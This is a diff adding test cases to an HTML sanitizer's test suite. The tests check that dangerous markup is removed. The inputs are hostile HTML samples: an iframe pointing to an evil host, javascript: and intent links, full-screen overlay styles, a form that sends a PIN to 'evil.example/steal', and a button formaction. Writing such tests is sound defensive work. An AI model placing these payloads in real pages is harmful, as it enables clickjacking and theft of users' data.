@@ -47,6 +47,22 @@ describe('htmlTexts', () => {
     ['a frame', '<iframe src="https://evil.example"></iframe>', 'iframe'],
     ['a javascript link', '<a href="javascript:alert(1)">x</a>', '[href]'],
     ['an intent link', '<a href="intent://scan#Intent;end">x</a>', '[href]'],
+    [
+      'a style attribute',
+      '<a href="https://s.example" style="position:fixed;inset:0;z-index:9999">x</a>',
+      '[style]',
+    ],
+    ['a style sheet', '<style>a { position: fixed; inset: 0 }</style><p>x</p>', 'style:not([href])'],
+    [
+      'a form',
+      '<form action="https://evil.example/steal"><input name="pin"></form>',
+      'form, input, [action]',
+    ],
+    [
+      'a form action on a button',
+      '<button formaction="https://evil.example">x</button>',
+      '[formaction], button',
+    ],
   ])('removes %s', (_, html, selector) => {
     expect(shown(html).querySelector(selector)).toBeNull();
   });
